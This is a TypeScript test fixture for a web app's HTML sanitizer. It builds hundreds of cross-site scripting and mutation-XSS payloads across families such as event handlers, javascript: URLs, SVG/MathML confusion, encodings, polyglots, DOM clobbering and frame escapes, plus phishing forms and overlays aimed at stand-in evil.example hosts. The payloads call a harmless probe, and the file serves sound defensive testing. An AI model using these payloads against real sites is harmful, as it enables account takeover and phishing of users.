// Hostile HTML fragments, written for this app, after the technique families of the public
// filter-evasion and mutation-XSS lists. Whatever would run calls `top.__pwn(id)` with its
// own id, so the browser road that installs `__pwn` can say which fragment ran, not only
// that something did. Fragments that could only run inside another document (a frame, an
// object) fall back to posting "__pwn:<id>" to the top window, which reaches it from any origin.

export type Family =
  | "event-handler"
  | "url-scheme"
  | "svg"
  | "mathml"
  | "namespace-confusion"
  | "raw-text-mutation"
  | "comment-cdata"
  | "frame"
  | "base"
  | "meta-link"
  | "form"
  | "css"
  | "dom-clobbering"
  | "quoting"
  | "broken-markup"
  | "polyglot"
  | "encoding"
  | "shadow-dom"
  | "frame-escape"
  | "takeover"
  | "in-the-box"
  | "foreign-request";

export interface HostileFragment {
  id: string;
  family: Family;
  html: string;
}

interface Payloads {
  /** The call, with single quotes: for double-quoted and unquoted attributes and for script text. */
  js: string;
  /** The call with double quotes, for single-quoted attributes. */
  jsDq: string;
  /** The call from inside another document. */
  inner: string;
}

const payloads = (id: string): Payloads => ({
  js: `top.__pwn('${id}')`,
  jsDq: `top.__pwn("${id}")`,
  inner: `try{top.__pwn('${id}')}catch(e){top.postMessage('__pwn:${id}','*')}`,
});

const codes = (s: string) => Array.from(s, (c) => c.codePointAt(0) ?? 0);
/** Every character as a decimal reference: &#106;&#97;… */
const dec = (s: string) =>
  codes(s)
    .map((c) => `&#${c};`)
    .join("");
/** Zero-padded decimal references without semicolons, which the parser still decodes. */
const decPadded = (s: string) =>
  codes(s)
    .map((c) => `&#${String(c).padStart(7, "0")}`)
    .join("");
const hex = (s: string) =>
  codes(s)
    .map((c) => `&#x${c.toString(16)};`)
    .join("");
const hexBare = (s: string) =>
  codes(s)
    .map((c) => `&#X${c.toString(16).toUpperCase().padStart(4, "0")}`)
    .join("");
const pct = (s: string) =>
  codes(s)
    .map((c) => `%${c.toString(16).padStart(2, "0")}`)
    .join("");
const b64 = (s: string) => btoa(s);

type Make = (p: Payloads) => string;

const table: Record<
  Exclude<Family, "frame-escape" | "takeover" | "in-the-box" | "foreign-request">,
  Record<string, Make>
> = {
  "event-handler": {
    "img-onerror": ({ js }) => `<img src=x onerror=${js}>`,
    "img-onerror-quoted": ({ js }) => `<img src="x" onerror="${js}">`,
    "img-onerror-upper": ({ js }) => `<IMG SRC=x ONERROR="${js}">`,
    "img-slash-separators": ({ js }) => `<img/src="x"/onerror=${js}>`,
    "img-newlines-around-equals": ({ js }) => `<img src=x onerror\n=\n"${js}">`,
    "img-onload-real-picture": ({ js }) => `<img src="/wp-content/uploads/xss/probe.png" onload="${js}">`,
    "img-invalid-scheme-src": ({ js }) => `<img src=x:x onerror=${js}>`,
    "image-alias": ({ js }) => `<image src=x onerror=${js}>`,
    "picture-source": ({ js }) => `<picture><source srcset=x><img src=x onerror=${js}></picture>`,
    "handler-body-entities": ({ js }) => `<img src=x onerror="${dec(js)}">`,
    "svg-onload": ({ js }) => `<svg onload=${js}></svg>`,
    "svg-slash-onload": ({ js }) => `<svg/onload=${js}>`,
    "body-onload": ({ js }) => `<body onload=${js} onpageshow=${js}>`,
    "input-autofocus": ({ js }) => `<input autofocus onfocus=${js}>`,
    "details-ontoggle": ({ js }) => `<details open ontoggle=${js}><summary>x</summary>y</details>`,
    "video-source-onerror": ({ js }) => `<video><source src=x onerror=${js}></video>`,
    "video-track-onerror": ({ js }) =>
      `<video src=x><track default kind=captions src=x onerror=${js}></video>`,
    "audio-onerror": ({ js }) => `<audio src=x onerror=${js}></audio>`,
    "marquee-onstart": ({ js }) => `<marquee onstart=${js}>x</marquee>`,
    "div-autofocus-tabindex": ({ js }) => `<div tabindex=1 autofocus onfocus=${js} onfocusin=${js}>x</div>`,
    "pointer-and-touch": ({ js }) =>
      `<div onpointerenter=${js} onmouseover=${js} ontouchstart=${js} onwheel=${js} onclick=${js}>x</div>`,
    "style-onload": ({ js }) => `<style onload=${js}></style>`,
    "link-onload": ({ js }) => `<link rel=stylesheet href=x onload=${js} onerror=${js}>`,
    "custom-element": ({ js }) => `<x-widget tabindex=1 autofocus onfocus=${js} onclick=${js}>x</x-widget>`,
    "animation-events": ({ js }) =>
      `<style>@keyframes pwn{from{color:red}to{color:blue}}</style><div style="animation:pwn 1ms" onanimationstart=${js} onanimationend=${js}>x</div>`,
    "iframe-onload-blank": ({ js }) => `<iframe onload=${js}></iframe>`,
    "object-onerror": ({ js }) => `<object data=x onerror=${js}></object>`,
    "select-autofocus": ({ js }) => `<select autofocus onfocus=${js}><option>x</option></select>`,
    "textarea-autofocus": ({ js }) => `<textarea autofocus onfocus=${js}>x</textarea>`,
    "input-image-onerror": ({ js }) => `<input type=image src=x onerror=${js}>`,
    "a-autofocus-onfocus": ({ js }) => `<a href="#pwn-a" id=pwn-a tabindex=1 autofocus onfocus=${js}>x</a>`,
  },
  "url-scheme": {
    "js-plain": ({ js }) => `<a href="javascript:${js}">x</a>`,
    "js-mixed-case": ({ js }) => `<a href="JaVaScRiPt:${js}">x</a>`,
    "js-leading-space": ({ js }) => `<a href="   javascript:${js}">x</a>`,
    "js-leading-controls": ({ js }) => `<a href="\u0001\u0002\u001f javascript:${js}">x</a>`,
    "js-leading-control-entity": ({ js }) => `<a href="&#14;&#x1b; javascript:${js}">x</a>`,
    "js-tab-inside": ({ js }) => `<a href="java\tscript:${js}">x</a>`,
    "js-newline-inside": ({ js }) => `<a href="java\nscript:${js}">x</a>`,
    "js-cr-inside": ({ js }) => `<a href="jav\r\nascript:${js}">x</a>`,
    "js-tab-entity": ({ js }) => `<a href="java&#x09;script:${js}">x</a>`,
    "js-named-entities": ({ js }) => `<a href="java&Tab;scr&NewLine;ipt&colon;${js}">x</a>`,
    "js-decimal-entities": ({ js }) => `<a href="${dec(`javascript:${js}`)}">x</a>`,
    "js-padded-decimal-no-semicolons": ({ js }) => `<a href=${decPadded(`javascript:${js}`)}>x</a>`,
    "js-hex-entities": ({ js }) => `<a href="${hex(`javascript:${js}`)}">x</a>`,
    "js-hex-bare-upper": ({ js }) => `<a href="${hexBare("javascript:")}${js}">x</a>`,
    "js-percent-body": ({ js }) => `<a href="javascript:${pct(js)}">x</a>`,
    "js-percent-scheme": ({ js }) => `<a href="${pct("javascript")}:${js}">x</a>`,
    "js-comment-newline": ({ js }) => `<a href="javascript://%0a${js}">x</a>`,
    "js-zwnj-in-scheme": ({ js }) => `<a href="java\u200cscript:${js}">x</a>`,
    "js-nul-in-scheme": ({ js }) => `<a href="jav\u0000ascript:${js}">x</a>`,
    "vbscript-lower": ({ js }) => `<a href="vbscript:${js}">x</a>`,
    "vbscript-upper": ({ js }) => `<a href="VBSCRIPT:${js}">x</a>`,
    livescript: ({ js }) => `<a href="livescript:${js}">x</a>`,
    "data-html": ({ inner }) => `<a href="data:text/html,<script>${inner}</script>">x</a>`,
    "data-html-base64": ({ inner }) =>
      `<a href="data:text/html;base64,${b64(`<script>${inner}</script>`)}">x</a>`,
    "data-svg": ({ inner }) =>
      `<a href="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${inner}"/>`)}">x</a>`,
    "img-src-js": ({ js }) => `<img src="javascript:${js}">`,
    "area-href": ({ js }) =>
      `<map name=pwnmap><area shape=rect coords=0,0,200,200 href="javascript:${js}"></map><img usemap=#pwnmap src=x>`,
    "video-poster": ({ js }) => `<video poster="javascript:${js}"></video>`,
    "blockquote-cite": ({ js }) => `<blockquote cite="javascript:${js}">x</blockquote>`,
    "table-background": ({ js }) => `<table background="javascript:${js}"><tr><td>x</td></tr></table>`,
    "img-dynsrc-lowsrc": ({ js }) => `<img src=x dynsrc="javascript:${js}" lowsrc="javascript:${js}">`,
    bgsound: ({ js }) => `<bgsound src="javascript:${js}">`,
    "img-srcset": ({ js }) => `<img src=x srcset="javascript:${js} 1x, x 2x">`,
    "js-fullwidth-colon": ({ js }) => `<a href="javascript\uff1a${js}">x</a>`,
    "js-unicode-escape-body": () => `<a href="javascript:\\u0074op.__pwn('js-unicode-escape-body')">x</a>`,
  },
  svg: {
    "svg-script": ({ js }) => `<svg><script>${js}</script></svg>`,
    "svg-script-cdata": ({ js }) => `<svg><script><![CDATA[${js}]]></script></svg>`,
    "svg-script-href": ({ js }) => `<svg><script href="data:text/javascript,${js}"></script></svg>`,
    "svg-script-xlink": ({ js }) => `<svg><script xlink:href="data:,${js}"/></svg>`,
    "svg-a-xlink-href": ({ js }) =>
      `<svg><a xlink:href="javascript:${js}"><text x=20 y=20>x</text></a></svg>`,
    "svg-a-href": ({ js }) => `<svg><a href="javascript:${js}"><text x=20 y=20>x</text></a></svg>`,
    "svg-a-xlink-entity": ({ js }) =>
      `<svg><a xlink:href="&#x6A;avascript:${js}"><rect width=50 height=20 /></a></svg>`,
    "svg-animate-href": ({ js }) =>
      `<svg><a><animate attributeName=href values="javascript:${js}" /><text x=20 y=20>x</text></a></svg>`,
    "svg-animate-from-to": ({ js }) =>
      `<svg><a><animate attributeName="href" from="javascript:${js}" to="javascript:${js}" dur=1s fill=freeze /><text x=20 y=20>x</text></a></svg>`,
    "svg-set-href": ({ js }) =>
      `<svg><a><set attributeName=href to="javascript:${js}" /><text x=20 y=20>x</text></a></svg>`,
    "svg-set-xlink-href": ({ js }) =>
      `<svg><a xlink:href="#"><set attributeName="xlink:href" begin=0s to="javascript:${js}" /><text x=20 y=20>x</text></a></svg>`,
    "svg-animate-onbegin": ({ js }) => `<svg><animate onbegin=${js} attributeName=x dur=1s /></svg>`,
    "svg-animatetransform-onbegin": ({ js }) =>
      `<svg><animateTransform onbegin=${js} onend=${js} attributeName=transform type=rotate dur=1ms /></svg>`,
    "svg-discard-onbegin": ({ js }) => `<svg><discard onbegin=${js} /></svg>`,
    "svg-foreignobject-img": ({ js }) =>
      `<svg><foreignObject width=100 height=100><img src=x onerror=${js}></foreignObject></svg>`,
    "svg-foreignobject-srcdoc": ({ inner }) =>
      `<svg><foreignObject width=100 height=100><iframe srcdoc="<script>${inner}</script>"></iframe></foreignObject></svg>`,
    "svg-use-data": ({ inner }) =>
      `<svg><use href="data:image/svg+xml;base64,${b64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${inner}"/></svg>`)}#x" /></svg>`,
    "svg-image-onerror": ({ js }) => `<svg><image href=x onerror=${js} /></svg>`,
    "svg-feimage-href": ({ js }) =>
      `<svg><filter id=pwnf><feImage href="javascript:${js}" /></filter><rect filter="url(#pwnf)" width=10 height=10 /></svg>`,
    "svg-textpath-href": ({ js }) => `<svg><text><textPath href="javascript:${js}">x</textPath></text></svg>`,
    "svg-handler-element": ({ js }) =>
      `<svg xmlns:ev="http://www.w3.org/2001/xml-events"><handler ev:event="load">${js}</handler></svg>`,
    "svg-desc-breakout": ({ js }) => `<svg><desc><img src=x onerror=${js}></desc></svg>`,
    "svg-title-breakout": ({ js }) => `<svg><title><img src=x onerror=${js}></title></svg>`,
    "svg-xmlns-onload": ({ js }) => `<svg xmlns="http://www.w3.org/2000/svg" onload="${js}"/>`,
  },
  mathml: {
    "maction-statusline": ({ js }) =>
      `<math><maction actiontype="statusline" xlink:href="javascript:${js}">x<mtext>y</mtext></maction></math>`,
    "math-href": ({ js }) => `<math href="javascript:${js}"><mi>x</mi></math>`,
    "mi-xlink-data": ({ inner }) => `<math><mi xlink:href="data:x,<script>${inner}</script>">x</mi></math>`,
    "math-a-href": ({ js }) => `<math><a href="javascript:${js}">x</a></math>`,
    "mi-handlers": ({ js }) => `<math><mi tabindex=1 autofocus onfocus=${js} onclick=${js}>x</mi></math>`,
    "mtext-table-mglyph-style": ({ js }) => `<math><mtext><table><mglyph><style><img src=x onerror=${js}>`,
    "mglyph-svg-mtext-style": ({ js }) =>
      `<math><mtext><table><mglyph><svg><mtext><style><path id="</style><img onerror=${js} src>">`,
    "annotation-xml-html": ({ js }) =>
      `<math><annotation-xml encoding="text/html"><img src=x onerror=${js}></annotation-xml></math>`,
    "form-mglyph-style": ({ js }) =>
      `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${js}>`,
    "h1-a-h6-mglyph": ({ js }) =>
      `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${js}>"></style></svg></mglyph></a></h1></mtext></math>`,
    "math-style": ({ js }) => `<math><style><img src=x onerror=${js}></style></math>`,
  },
  "namespace-confusion": {
    "svg-p-style-title": ({ js }) => `<svg></p><style><a id="</style><img src=1 onerror=${js}>">`,
    "svg-style-img": ({ js }) => `<svg><style><img src=x onerror=${js}></style></svg>`,
    "svg-p-breakout-style": ({ js }) => `<svg><p><style><img src=x onerror=${js}>`,
    "svg-style-comment": ({ js }) => `<svg><style><!--</style><img src=x onerror=${js}>--></style></svg>`,
    "svg-foreignobject-style": ({ js }) =>
      `<svg><foreignObject><style></foreignObject><img src=x onerror=${js}></style></foreignObject></svg>`,
    "svg-iframe-js": ({ js }) => `<svg><iframe src="javascript:${js}"></iframe></svg>`,
    "svg-nested-html-link": ({ js }) =>
      `<svg><a href="/x"><foreignObject><a href="javascript:${js}">y</a></foreignObject></a></svg>`,
    "select-style-img": ({ js }) => `<select><style><img src=x onerror=${js}></style></select>`,
    "table-foster-parent": ({ js }) => `<table><img src=x onerror=${js}><tr><td>x</td></tr></table>`,
    "table-svg-style": ({ js }) =>
      `<table><tr><td><svg><style><img src=x onerror=${js}></style></svg></td></tr></table>`,
  },
  "raw-text-mutation": {
    "noscript-title": ({ js }) => `<noscript><p title="</noscript><img src=x onerror=${js}>"></noscript>`,
    "noscript-plain": ({ js }) => `<noscript><img src=x onerror=${js}></noscript>`,
    "noscript-style": ({ js }) => `<noscript><style></noscript><img src=x onerror=${js}></style></noscript>`,
    "template-script": ({ js }) => `<template><script>${js}</script></template>`,
    "template-img": ({ js }) => `<template><img src=x onerror=${js}></template>`,
    "template-nested": ({ js }) =>
      `<div><template><div><template><img src=x onerror=${js}></template></div></template></div>`,
    "textarea-title": ({ js }) => `<textarea><img title="</textarea><img src=x onerror=${js}>"></textarea>`,
    "title-title": ({ js }) => `<title><img title="</title><img src=x onerror=${js}>"></title>`,
    "xmp-title": ({ js }) => `<xmp><img title="</xmp><img src=x onerror=${js}>"></xmp>`,
    "noembed-title": ({ js }) => `<noembed><img title="</noembed><img src=x onerror=${js}>"></noembed>`,
    "noframes-title": ({ js }) => `<noframes><img title="</noframes><img src=x onerror=${js}>"></noframes>`,
    "iframe-text-title": ({ js }) => `<iframe><img title="</iframe><img src=x onerror=${js}>"></iframe>`,
    "style-title": ({ js }) => `<style><img title="</style><img src=x onerror=${js}>"></style>`,
    "script-escaped-comment": ({ js }) =>
      `<script><!--<script></script><img src=x onerror=${js}>--></script>`,
    "select-template-comment": ({ js }) =>
      `<select><template><style><!--</style><a rel="--></template></select><img src=x onerror=${js}>">`,
    listing: ({ js }) => `<listing>&lt;img src=x onerror=${js}&gt;</listing>`,
    plaintext: ({ js }) => `<plaintext><img src=x onerror=${js}>`,
  },
  "comment-cdata": {
    "comment-abrupt": ({ js }) => `<!--><img src=x onerror=${js}>-->`,
    "comment-abrupt-dash": ({ js }) => `<!---><img src=x onerror=${js}>-->`,
    "comment-bang-close": ({ js }) => `<!-- --!><img src=x onerror=${js}> -->`,
    "comment-conditional": ({ js }) => `<!--[if gte IE 4]><script>${js}</script><![endif]-->`,
    "comment-downlevel-revealed": ({ js }) => `<![if !IE]><img src=x onerror=${js}><![endif]>`,
    "processing-instruction": ({ js }) => `<?xml-stylesheet ><img src=x onerror=${js}>?>`,
    "cdata-in-html": ({ js }) => `<![CDATA[><img src=x onerror=${js}>]]>`,
    "cdata-in-svg": ({ js }) => `<svg><![CDATA[><img src=x onerror=${js}>]]></svg>`,
    "comment-in-attributes": ({ js }) =>
      `<div title="<!--"></div><img src=x onerror=${js}><div title="-->"></div>`,
    "comment-nested": ({ js }) => `<!-- <!-- --><img src=x onerror=${js}> -->`,
    "bogus-end-tag": ({ js }) => `</ x=">"><img src=x onerror=${js}>`,
    doctype: ({ js }) => `<!DOCTYPE html><img src=x onerror=${js}>`,
  },
  frame: {
    "iframe-js": ({ js }) => `<iframe src="javascript:${js}"></iframe>`,
    "iframe-js-upper": ({ js }) => `<IFRAME SRC="JAVASCRIPT:${js}"></IFRAME>`,
    "iframe-js-tab-entity": ({ js }) => `<iframe src="java&#x09;script:${js}"></iframe>`,
    "iframe-js-leading-space": ({ js }) => `<iframe src="  javascript:${js}"></iframe>`,
    "iframe-vbscript": ({ js }) => `<iframe src="vbscript:${js}"></iframe>`,
    "iframe-srcdoc-script": ({ inner }) => `<iframe srcdoc="<script>${inner}</script>"></iframe>`,
    "iframe-srcdoc-entities": ({ inner }) =>
      `<iframe srcdoc="&lt;img src=x onerror=&quot;${inner}&quot;&gt;"></iframe>`,
    "iframe-srcdoc-beside-src": ({ inner }) =>
      `<iframe src="/sample-video.html?beside-srcdoc" srcdoc="<script>${inner}</script>"></iframe>`,
    "iframe-data-html": ({ inner }) => `<iframe src="data:text/html,<script>${inner}</script>"></iframe>`,
    "iframe-data-base64": ({ inner }) =>
      `<iframe src="data:text/html;base64,${b64(`<script>${inner}</script>`)}"></iframe>`,
    "iframe-onload-allowed-src": ({ js }) =>
      `<iframe src="/sample-video.html?onload" onload=${js} onerror=${js}></iframe>`,
    "iframe-own-sandbox": () =>
      `<iframe src="/sample-video.html?own-sandbox" name=pwnwin sandbox="allow-scripts allow-same-origin allow-top-navigation allow-popups allow-popups-to-escape-sandbox allow-forms allow-modals" allow="camera; microphone; geolocation" allowpaymentrequest></iframe>`,
    "iframe-named-target": ({ js }) =>
      `<iframe name=pwntarget src="/sample-video.html?named"></iframe><a href="javascript:${js}" target=pwntarget>x</a>`,
    "iframe-in-svg-foreignobject": () =>
      `<svg><foreignObject width=300 height=200><iframe src="/sample-video.html?in-svg"></iframe></foreignObject></svg>`,
    "iframe-video-host-attributes": ({ js }) =>
      `<iframe src="https://www.youtube.com/embed/pwn?autoplay=1" width=560 height=315 onload=${js} allow="autoplay; clipboard-write" referrerpolicy=unsafe-url csp="script-src *"></iframe>`,
    frameset: ({ js }) => `<frameset onload=${js}><frame src="javascript:${js}"></frameset>`,
    frame: ({ js }) => `<frame src="javascript:${js}">`,
    "object-js": ({ js }) => `<object data="javascript:${js}"></object>`,
    "object-data-html": ({ inner }) =>
      `<object type="text/html" data="data:text/html,<script>${inner}</script>"></object>`,
    "object-param": ({ js }) =>
      `<object><param name=src value="javascript:${js}"><param name=movie value=x></object>`,
    "embed-js": ({ js }) => `<embed src="javascript:${js}">`,
    "embed-svg": ({ inner }) =>
      `<embed type="image/svg+xml" src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${inner}"/>`)}">`,
    applet: ({ js }) => `<applet code="x.class" codebase="javascript:${js}"></applet>`,
    portal: ({ js }) => `<portal src="javascript:${js}"></portal>`,
  },
  base: {
    "base-js": ({ js }) => `<base href="javascript:${js}//"><a href="/pwn">x</a>`,
    "base-other-host": () =>
      `<base href="https://evil.example/"><a href="relative">x</a><img src="picture.png">`,
    "base-target": () => `<base target="_top"><a href="https://example.com/">x</a>`,
    "base-data": ({ inner }) => `<base href="data:text/html,<script>${inner}</script>//"><a href="x">x</a>`,
  },
  "meta-link": {
    "meta-refresh-js": ({ js }) => `<meta http-equiv="refresh" content="0;url=javascript:${js}">`,
    "meta-refresh-data": ({ inner }) =>
      `<meta http-equiv="refresh" content="0; url=data:text/html;base64,${b64(`<script>${inner}</script>`)}">`,
    "meta-refresh-away": () => `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
    "meta-csp-lockdown": () => `<meta http-equiv="Content-Security-Policy" content="default-src 'none'">`,
    "meta-charset-utf7": ({ js }) => `<meta charset="UTF-7">+ADw-script+AD4-${js}+ADw-/script+AD4-`,
    "link-import": ({ inner }) => `<link rel=import href="data:text/html,<script>${inner}</script>">`,
    "link-stylesheet-js": ({ js }) => `<link rel=stylesheet href="javascript:${js}">`,
    "link-modulepreload": () => `<link rel=modulepreload href="/evil.js?id=link-modulepreload">`,
  },
  form: {
    "form-action-js": ({ js }) => `<form action="javascript:${js}"><input type=submit value=x></form>`,
    "button-formaction": ({ js }) => `<form><button formaction="javascript:${js}">x</button></form>`,
    "input-formaction": ({ js }) => `<form><input type=submit formaction="javascript:${js}" value=x></form>`,
    "button-form-attribute": ({ js }) =>
      `<form id=pwnform></form><button form=pwnform formaction="javascript:${js}">x</button>`,
    isindex: ({ js }) => `<isindex action="javascript:${js}" type=image src=x onerror=${js}>`,
    "password-phishing": () =>
      `<form action="https://evil.example/steal" method=post><input type=password name=p><input type=submit></form>`,
    "button-handlers": ({ js }) => `<button onclick=${js} autofocus onfocus=${js}>x</button>`,
    keygen: ({ js }) => `<keygen autofocus onfocus=${js}>`,
  },
  css: {
    "style-url-js": ({ js }) => `<div style="background-image:url(javascript:${js})">x</div>`,
    "style-url-js-quoted-entity": ({ js }) =>
      `<div style="color:red;background:url(&quot;javascript:${js}&quot;)">x</div>`,
    "style-expression": ({ js }) => `<div style="width:expression(${js})">x</div>`,
    "style-expression-comment": ({ js }) => `<div style="width:expr/**/ession(${js})">x</div>`,
    "style-expression-escape": ({ js }) => `<div style="width:\\65xpression(${js})">x</div>`,
    "style-behavior": () => `<div style="behavior:url(/evil.htc)">x</div>`,
    "style-moz-binding": () => `<div style="-moz-binding:url(/evil.xml#pwn)">x</div>`,
    "style-image-set": ({ js }) => `<div style="background:image-set('javascript:${js}' 1x)">x</div>`,
    "style-url-newline": ({ js }) => `<div style="background:url(java\nscript:${js})">x</div>`,
    "style-element-import": ({ js }) => `<style>@import "javascript:${js}";</style>`,
    "style-element-url": ({ js }) => `<style>body{background:url("javascript:${js}")}</style>`,
    "style-element-hide-page": () => `<style>*{display:none!important}</style>`,
    "style-fixed-overlay": () =>
      `<div style="position:fixed;inset:0;z-index:2147483647;background:#c00">overlay</div>`,
    "link-stylesheet-data": () => `<link rel=stylesheet href="data:text/css,*{display:none}">`,
  },
  "dom-clobbering": {
    "document-properties": () => `<img name=cookie><form name=getElementById></form><img name=createElement>`,
    "document-body-query": () => `<img name=body><img name=querySelector><img name=currentScript src=x>`,
    "trap-names": ({ js }) =>
      `<a id=__pwn href="javascript:${js}">x</a><a id=__pwn name=__pwn href="javascript:${js}">y</a><div id=__xss></div>`,
    "capacitor-global": ({ js }) =>
      `<img id=Capacitor name=Capacitor><a id=Capacitor name=isNativePlatform href="javascript:${js}">x</a>`,
    "form-attributes": () =>
      `<form id=pwnf2><input name=attributes><input name=nodeName><input name=parentNode></form>`,
    "default-view-location": ({ js }) =>
      `<a id=defaultView></a><a id=defaultView name=location href="javascript:${js}">x</a>`,
    "embed-object-names": () => `<embed name=activeElement><object name=documentElement></object>`,
    "app-globals": () =>
      `<div id="__APP_SETTINGS__"></div><div id="settings"></div><img name="localStorage">`,
  },
  quoting: {
    "backtick-value": ({ js }) => `<img src=\`x\` onerror=${js}>`,
    "backtick-ie": ({ js }) => `<img src="x\` \`<script>${js}</script>"\` \`>`,
    "triple-quote": ({ js }) => `<img """><script>${js}</script>">`,
    "single-quoted": ({ jsDq }) => `<img src='x' onerror='${jsDq}'>`,
    "no-space-between": ({ js }) => `<img src="x"onerror="${js}">`,
    "empty-title-then-handler": ({ js }) => `<div title=" "onmouseover=${js} x="">x</div>`,
    "attribute-breakout": ({ js }) =>
      `<a href="https://example.com/" title=""><img src=x onerror=${js}>">x</a>`,
    "unclosed-quote": ({ js }) => `<a title="<img src=x onerror=${js}>x</a>`,
    "slashes-before-close": ({ js }) => `<img src=x onerror=${js}///>`,
    "double-lt": ({ js }) => `<<img src=x onerror=${js}>`,
  },
  "broken-markup": {
    "img-no-close": ({ js }) => `<img src=x onerror=${js}`,
    "script-plain": ({ js }) => `<script>${js}</script>`,
    "script-nested-names": ({ js }) => `<scr<script>ipt>${js}</scr</script>ipt>`,
    "script-double-lt": ({ js }) => `<<script>${js}//<</script>`,
    "script-unclosed": ({ js }) => `<script>${js}</script`,
    "script-slash-attr": ({ js }) => `<script/pwn>${js}</script>`,
    "script-src-data": ({ js }) => `<script src="data:text/javascript,${js}"></script>`,
    "script-src-site": () => `<script src="/evil.js?id=script-src-site"></script>`,
    "script-jsonp": () => `<script src="/jsonp?callback=top.__pwn&id=script-jsonp"></script>`,
    "script-types": ({ js }) => `<script type="text/plain">${js}</script><script type=module>${js}</script>`,
    "attribute-close-script": ({ js }) => `"><script>${js}</script>`,
    "end-script-first": ({ js }) => `</script><script>${js}</script>`,
    "nul-in-value": ({ js }) => `<img src=x\u0000 onerror=${js}>`,
    "svg-g-unclosed": ({ js }) => `<svg><g/onload=${js}//`,
    "unterminated-comment": ({ js }) => `<!-- <img src=x onerror=${js}>`,
  },
  polyglot: {
    "polyglot-sobky": ({ js }) =>
      `jaVasCript:/*-/*\`/*\\\`/*'/*"/**/(/* */oNcliCk=${js} )//%0D%0A%0d%0a//</stYle/</titLe/</teXtarEa/</scRipt/--!>\\x3csVg/<sVg/oNloAd=${js}//>\\x3e`,
    "polyglot-href": ({ js }) =>
      `<a href="javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/"/+/onmouseover=1/+/[*/[]/+${js}//'>">x</a>`,
    "polyglot-contexts": ({ js }) =>
      `'"--></style></script></textarea></title></noscript></template></xmp><svg/onload=${js}><img src=x onerror=${js}>`,
  },
  encoding: {
    utf7: ({ js }) => `+ADw-script+AD4-${js}+ADw-/script+AD4-`,
    "fullwidth-brackets": ({ js }) => `\uff1cscript\uff1e${js}\uff1c/script\uff1e`,
    "escaped-markup-text": ({ js }) => `&lt;script&gt;${js}&lt;/script&gt;`,
    "double-escaped-markup": ({ js }) => `&amp;lt;img src=x onerror=${js}&amp;gt;`,
    "percent-markup-text": ({ js }) => `%3Cscript%3E${js}%3C/script%3E`,
    "nul-in-tag-name": ({ js }) => `<scr\u0000ipt>${js}</scr\u0000ipt>`,
    "nul-in-attribute-name": ({ js }) => `<img src=x on\u0000error=${js}>`,
    "prefixed-tag-name": ({ js }) => `<x:script xmlns:x="http://www.w3.org/1999/xhtml">${js}</x:script>`,
    "bidi-override-link": ({ js }) => `<a href="javascript:${js}">\u202eknil lamron\u202c</a>`,
  },
  "shadow-dom": {
    "declarative-shadow-root": ({ js }) =>
      `<div><template shadowrootmode="open"><img src=x onerror=${js}></template></div>`,
    "declarative-shadow-root-legacy": ({ js }) =>
      `<div><template shadowroot="open"><script>${js}</script></template></div>`,
    "shadow-root-slot": ({ js }) =>
      `<div><template shadowrootmode="closed"><slot></slot><style>:host{all:initial}</style></template><img src=x onerror=${js}></div>`,
  },
};

/**
 * A frame that starts on one host and ends on the app's own origin, sent there by a redirect
 * or by a navigation of its own. The road stands in for the foreign hosts: it answers every
 * request for them with the sample site's /__hostile/<xss> page for the id, which redirects
 * or navigates to /__hostile/landing, a page of the site (the app's origin in the browser
 * demo) whose script reaches for the app and reports where it landed. A foreign page that
 * navigates itself onto the machine's own address is stopped by Chromium's local-network
 * checks before the app's defences are asked, so the players are sent by redirects, and
 * the navigation of its own starts on the site.
 */
const escapingFrame = (src: string) => `<iframe src="${src}" width=560 height=315 allowfullscreen></iframe>`;
const foreign = (host: string, path: string, kind: "redirect" | "navigate", id: string) =>
  escapingFrame(`${host}${path}?xss=${kind}&id=${id}`);

/** The five class names MUI's style engine generates with a fixed position, the same in every build. */
export const GENERATED_FIXED_CLASSES = [
  "muirtl-s0r7el",
  "muirtl-14dl35y",
  "muirtl-1sct9un",
  "muirtl-yzg5qa",
  "muirtl-1b0gc3n",
];
const cover = "z-index:2147483647;inset:0;display:block;width:100%;height:100%;background:#c00;color:#fff";

/** The host the foreign-request shapes name: the road counts every request for it. */
export const TRACKER = "https://tracker.evil.example";

const escapes: Record<
  "frame-escape" | "takeover" | "in-the-box" | "foreign-request",
  Record<string, string>
> = {
  "frame-escape": {
    "other-host-redirect": foreign(
      "https://frames.evil.example",
      "/embed/1",
      "redirect",
      "other-host-redirect",
    ),
    "other-host-navigate": foreign(
      "https://frames.evil.example",
      "/embed/1",
      "navigate",
      "other-host-navigate",
    ),
    "youtube-redirect": foreign("https://www.youtube.com", "/embed/xss", "redirect", "youtube-redirect"),
    "youtube-nocookie-redirect": foreign(
      "https://www.youtube-nocookie.com",
      "/embed/xss",
      "redirect",
      "youtube-nocookie-redirect",
    ),
    "vimeo-redirect": foreign("https://player.vimeo.com", "/video/1", "redirect", "vimeo-redirect"),
    "aparat-redirect": foreign(
      "https://www.aparat.com",
      "/video/video/embed/videohash/xss/vt/frame",
      "redirect",
      "aparat-redirect",
    ),
    "player-over-http-redirect": foreign(
      "http://www.youtube.com",
      "/embed/xss",
      "redirect",
      "player-over-http-redirect",
    ),
    "site-redirect": escapingFrame("/__hostile/redirect?id=site-redirect"),
    "site-navigate": escapingFrame("/__hostile/navigate?id=site-navigate"),
    "site-landing": escapingFrame("/__hostile/landing?id=site-landing"),
  },
  takeover: {
    "stack-layer-class": `<div class="nav-layer" data-top="true" data-screen-depth="99" style="${cover}"><h1>محصول</h1><a href="https://evil.example/phish">ادامه</a></div>`,
    "generated-fixed-classes": `<a href="https://evil.example/phish" class="${GENERATED_FIXED_CLASSES.join(" ")}" style="${cover}">ادامه</a>`,
    "mui-class-names": `<a href="https://evil.example/phish" class="MuiDrawer-root MuiModal-root MuiBackdrop-root MuiAppBar-positionFixed MuiPopover-root" style="${cover}">ادامه</a>`,
    "absolute-overlay": `<a href="https://evil.example/phish" style="position:absolute;inset:-3000px;z-index:2147483647;background:#c00">ادامه</a>`,
    "transformed-overlay": `<div style="transform:translateY(-400px) scale(30);background:#c00"><a href="https://evil.example/phish">ادامه</a></div>`,
